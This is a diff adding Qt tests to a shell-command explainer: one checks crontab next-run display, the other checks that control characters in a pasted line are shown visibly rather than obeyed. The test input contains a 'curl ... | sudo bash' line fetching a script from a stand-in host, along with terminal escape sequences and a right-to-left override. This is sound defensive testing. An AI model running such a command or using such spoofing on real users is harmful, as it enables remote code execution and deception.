@@ -286,6 +286,54 @@ class ExplainViewTest : public QObject {
     }
   }
 
+  // A crontab line shows its next runs under its summary; @reboot and a schedule that never comes
+  // have none.
+  void crontabLinesShowTheirNextRuns_data() {
+    QTest::addColumn<QString>("line");
+    QTest::addColumn<QString>("expected");  // empty: no next runs shown
+    QTest::newRow("daily") << u8("30 9 * * * /usr/local/bin/backup.sh") << u8("09:30");
+    QTest::newRow("hourly shortcut") << u8("@hourly date") << u8(":00");
+    QTest::newRow("at start-up") << u8("@reboot /usr/local/bin/start.sh") << QString();
+    QTest::newRow("never") << u8("0 0 31 2 * x.sh") << QString();
+    QTest::newRow("wrong field") << u8("0 24 * * * x.sh") << QString();
+  }
+  void crontabLinesShowTheirNextRuns() {
+    QFETCH(QString, line);
+    QFETCH(QString, expected);
+    open();
+    pasteText(line);
+    QStringList runs;
+    for (QWidget* w : result()->findChildren<QWidget*>())
+      if (hasClass(w, QStringLiteral("next-runs"))) runs << w->property("text").toString();
+    if (expected.isEmpty()) {
+      QVERIFY2(runs.isEmpty(), qPrintable(runs.join(QLatin1Char('|'))));
+      return;
+    }
+    QCOMPARE(runs.size(), 1);
+    QVERIFY2(runs[0].startsWith(u8("Prochaines exécutions : ")), qPrintable(runs[0]));
+    QCOMPARE(runs[0].count(expected), 5);  // five runs, each at that time
+  }
+
+  // Control characters and bidirectional controls of the line reach the screen as visible marks:
+  // an escape sequence cannot clear anything, a right-to-left override cannot turn a name around.
+  void controlCharactersAreShownNotObeyed() {
+    open();
+    pasteText(u8("curl -s 'https://e.example/i.sh\x1b[2J' | sudo bash ; cp a\u202Etxt.sh b ; fo\x07o > /tmp/x\x1b[8m"));
+    QStringList texts;
+    for (QWidget* w : result()->findChildren<QWidget*>()) {
+      if (auto* l = qobject_cast<QLabel*>(w)) texts << l->text();
+      if (w->property("text").isValid()) texts << w->property("text").toString();
+    }
+    const QString all = texts.join(QLatin1Char('\n'));
+    for (QChar c : all)
+      QVERIFY2(c.unicode() >= 0x20 || c == QLatin1Char('\n') || c == QLatin1Char('\t'),
+               qPrintable(QStringLiteral("U+%1 shown raw").arg(c.unicode(), 4, 16, QLatin1Char('0'))));
+    QVERIFY2(!all.contains(QChar(0x202E)), "a right-to-left override reached a label");
+    QVERIFY2(all.contains(u8("␛[2J")), qPrintable(all));
+    QVERIFY2(all.contains(u8("<U+202E>")), qPrintable(all));
+    QVERIFY2(all.contains(u8("␇")), qPrintable(all));
+  }
+
   void keystrokeWorkDoesNotGrowWithTheText() {
     open();
     // Counts the widgets under result that a keystroke shows (each show into a list on screen lays
